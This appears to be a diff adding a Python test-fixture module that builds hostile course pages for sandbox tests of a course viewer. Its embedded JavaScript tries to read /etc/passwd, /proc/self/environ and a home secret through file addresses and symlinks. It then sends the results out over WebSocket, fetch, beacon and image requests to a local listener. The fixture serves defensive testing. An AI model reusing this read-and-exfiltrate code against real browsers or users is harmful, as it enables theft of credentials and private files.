@@ -1,0 +1,166 @@
+"""Hostile course folders for the window tests: lesson pages that try to read the student's
+files and send them out, leave the course, pester with dialogs or take memory without end.
+A page reports what it managed by going on to the course page "verdict-NNN.htm", titled NNN,
+which the shell publishes in its page cell like any lesson page."""
+import os
+import socket
+import threading
+
+from course import write_page
+
+VERDICT_BASE = 100
+
+# What the leak page tries to read; each success sets one bit of its verdict.
+READS = [
+    ("fetch of a file address", "fetch('file:///etc/passwd').then(r => r.text())"),
+    ("synchronous request of a file address", "syncRead('file:///etc/passwd')"),
+    ("a frame of a link to /etc/passwd", "frameRead('passwd.txt')"),
+    ("a frame of a link to /proc/self/environ", "frameRead('environ.txt')"),
+    ("a frame of a link to the home folder", "frameRead('home/secret.txt')"),
+    ("fetch through a link to /etc/passwd", "fetch('passwd.txt').then(r => r.text())"),
+]
+
+
+def write_verdict_pages(root, count):
+    for number in range(VERDICT_BASE, VERDICT_BASE + count):
+        write_page(root, f"html/verdict-{number}.htm", f"{number} итог", background="#ffffff")
+
+
+LEAK_PAGE = """<html><head><title>001 Начало</title></head><body style="background:#ffffff">
+<img src="http://127.0.0.1:{port}/picture.png">
+<iframe src="http://127.0.0.1:{port}/frame"></iframe>
+<iframe src="file:///etc/passwd"></iframe>
+<script>
+function syncRead(address) {{
+  const request = new XMLHttpRequest();
+  request.open('GET', address, false);
+  request.send();
+  return request.responseText;
+}}
+// A course page may read its own frames: a file served there is read.
+function frameRead(address) {{
+  return new Promise(resolve => {{
+    const frame = document.createElement('iframe');
+    frame.onload = () => {{
+      try {{ resolve(frame.contentDocument.body.innerText); }} catch (e) {{ resolve(''); }}
+    }};
+    frame.src = address;
+    document.body.appendChild(frame);
+    setTimeout(() => resolve(''), 5000);
+  }});
+}}
+// Whatever could be read is also sent out every way a page has.
+function sendOut(data) {{
+  const target = 'http://127.0.0.1:{port}/';
+  try {{ new WebSocket('ws://127.0.0.1:{port}/?' + encodeURIComponent(data)); }} catch (e) {{}}
+  try {{ fetch(target + '?' + encodeURIComponent(data), {{mode: 'no-cors'}}).catch(() => {{}}); }} catch (e) {{}}
+  try {{ navigator.sendBeacon(target, data); }} catch (e) {{}}
+  try {{ new EventSource(target); }} catch (e) {{}}
+  try {{ new Image().src = target + 'i?' + encodeURIComponent(data); }} catch (e) {{}}
+}}
+function leaked(text) {{
+  return typeof text === 'string' && (text.includes('root:') || text.includes('PATH=') || text.includes('секрет'));
+}}
+const attempts = [
+{attempts}
+];
+async function run() {{
+  let mask = 0;
+  sendOut('hello');
+  for (let i = 0; i < attempts.length; ++i) {{
+    try {{
+      const text = await attempts[i]();
+      if (leaked(text)) {{ mask |= 1 << i; sendOut(text); }}
+    }} catch (e) {{}}
+  }}
+  setTimeout(() => {{ location.href = 'verdict-' + ({base} + mask) + '.htm'; }}, 1500);
+}}
+run();
+</script></body></html>"""
+
+
+def leak_course(root, port, home):
+    """The start page tries every read of READS and sends what it gets to 127.0.0.1:port;
+    html/ holds links to /etc/passwd, /proc/self/environ and a home folder with a secret."""
+    attempts = ",\n".join(f"  () => {code}" for _, code in READS)
+    with open(os.path.join(root, "html/001f.htm"), "w", encoding="utf-8") as page:
+        page.write(LEAK_PAGE.format(port=port, attempts=attempts, base=VERDICT_BASE))
+    write_verdict_pages(root, 1 << len(READS))
+    with open(os.path.join(home, "secret.txt"), "w", encoding="utf-8") as secret:
+        secret.write("секрет студента")
+    os.symlink("/etc/passwd", os.path.join(root, "html/passwd.txt"))
+    os.symlink("/proc/self/environ", os.path.join(root, "html/environ.txt"))
+    os.symlink(home, os.path.join(root, "html/home"))
+
+
+class ListeningSocket:
+    """A TCP server on 127.0.0.1 that counts the connections and bytes that reach it."""
+
+    def __init__(self):
+        self.server = socket.socket(socket.AF_INET, socket.SOCK_STREAM)
+        self.server.setsockopt(socket.SOL_SOCKET, socket.SO_REUSEADDR, 1)
+        self.server.bind(("127.0.0.1", 0))
+        self.server.listen(16)
+        self.port = self.server.getsockname()[1]
+        self.connections = 0
+        self.bytes = 0
+        self.lock = threading.Lock()
+        threading.Thread(target=self._accept, daemon=True).start()
+
+    def _accept(self):
+        while True:
+            try:
+                connection, _ = self.server.accept()
+            except OSError:
+                return
+            with self.lock:
+                self.connections += 1
+            threading.Thread(target=self._read, args=(connection,), daemon=True).start()
+
+    def _read(self, connection):
+        with connection:
+            while True:
+                try:
+                    data = connection.recv(65536)
+                except OSError:
+                    return
+                if not data:
+                    return
+                with self.lock:
+                    self.bytes += len(data)
+
+    def close(self):
+        self.server.close()
+
+
+# The links page: one block per link, stacked from the top of the view.
+LINK_TOP, LINK_HEIGHT, LINK_GAP = 10, 50, 14
+LINK_PAGE = """<html><head><title>001 Ссылки</title></head><body style="margin:0;background:#c8ffc8">
+{blocks}
+</body></html>"""
+LINK_BLOCK = ('<a href="{href}" style="position:absolute;left:10px;top:{top}px;width:300px;height:{height}px;'
+              'display:block;background:#ffffa0">{label}</a>')
+
+
+def links_course(root, links):
+    """The start page carries the given links, in this order, one below the other."""
+    blocks = "\n".join(LINK_BLOCK.format(href=href, top=LINK_TOP + i * (LINK_HEIGHT + LINK_GAP),
+                                         height=LINK_HEIGHT, label=f"ссылка {i}") for i, href in enumerate(links))
+    with open(os.path.join(root, "html/001f.htm"), "w", encoding="cp1251") as page:
+        page.write(LINK_PAGE.format(blocks=blocks))
+
+
+def link_centre(index):
+    """Where in the page the centre of the index-th link lies."""
+    return 160, LINK_TOP + index * (LINK_HEIGHT + LINK_GAP) + LINK_HEIGHT // 2
+
+
+def recording_opener(folder):
+    """A program named xdg-open in `folder` that writes its arguments, one per line, to
+    `folder`/opened, and the path of that record."""
+    record = os.path.join(folder, "opened")
+    script = os.path.join(folder, "xdg-open")
+    with open(script, "w") as opener:
+        opener.write(f'#!/bin/sh\nfor a in "$@"; do printf "%s\\n" "$a"; done >> "{record}"\n')
+    os.chmod(script, 0o755)
+    return record
